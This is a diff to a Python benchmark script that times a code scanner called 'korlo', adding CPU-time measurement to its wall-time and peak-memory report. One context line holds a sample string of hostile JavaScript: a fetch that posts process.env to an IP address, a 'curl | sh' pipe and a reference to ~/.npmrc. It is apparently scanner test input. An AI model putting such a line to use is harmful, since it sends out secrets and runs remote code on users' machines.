@@ -22,7 +22,8 @@ REPEATS = 3
 KORLO = [sys.executable, "-m", "korlo"]
 _WRAPPER = ("import resource, subprocess, sys\n"
             "subprocess.run(sys.argv[1:], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)\n"
-            "print(resource.getrusage(resource.RUSAGE_CHILDREN).ru_maxrss)\n")
+            "r = resource.getrusage(resource.RUSAGE_CHILDREN)\n"
+            "print(r.ru_maxrss, r.ru_utime + r.ru_stime)\n")
 
 SUSPICIOUS_LINE = ('fetch("http://198.51.100.7/c", {body: process.env}); exec(payload); '
                    'require("child_process").exec("curl -s x | sh") // ~/.npmrc\n')
@@ -32,12 +33,15 @@ def one_run(args):
     t0 = time.perf_counter()
     out = subprocess.run([sys.executable, "-c", _WRAPPER, *KORLO, "scan", *args],
                          capture_output=True, text=True, check=True)
-    return time.perf_counter() - t0, int(out.stdout.strip()) / 1024
+    wall = time.perf_counter() - t0
+    rss, cpu = out.stdout.split()
+    return wall, float(cpu), int(rss) / 1024
 
 
 def measure(args):
     runs = [one_run(args) for _ in range(REPEATS)]
-    return statistics.median(t for t, _ in runs), max(m for _, m in runs)
+    return (statistics.median(r[0] for r in runs), statistics.median(r[1] for r in runs),
+            max(r[2] for r in runs))
 
 
 def count_files(paths):
@@ -72,15 +76,17 @@ def main():
         if extra:
             cases.append((f"{' '.join(extra)} ({count_files(extra)} files)", extra))
 
-        print(f"korlo scan, median of {REPEATS} runs; peak RSS of the scan process; "
-              f"{os.cpu_count()} cores")
-        print(f"{'case':<62} {'jobs':>4} {'wall s':>8} {'peak MB':>8} {'1 job / 2':>9}")
+        print(f"korlo scan, median of {REPEATS} runs; CPU (user + system) and peak RSS of the "
+              f"scan process; {os.cpu_count()} cores, load average {os.getloadavg()[0]:.1f}")
+        print(f"{'case':<56} {'jobs':>4} {'wall s':>7} {'cpu s':>7} {'peak MB':>8} "
+              f"{'wall 1/2':>8}")
         for name, args in cases:
             single = measure(["--jobs", "1", "--format", "json", *args])
             double = measure(["--jobs", "2", "--format", "json", *args])
-            for jobs, (wall, rss) in (("1", single), ("2", double)):
+            for jobs, (wall, cpu, rss) in (("1", single), ("2", double)):
                 ratio = f"{single[0] / double[0]:.2f}x" if jobs == "2" else ""
-                print(f"{name[:62]:<62} {jobs:>4} {wall:>8.2f} {rss:>8.1f} {ratio:>9}")
+                print(f"{name[:56]:<56} {jobs:>4} {wall:>7.2f} {cpu:>7.2f} {rss:>8.1f} "
+                      f"{ratio:>8}")
 
 
 if __name__ == "__main__":
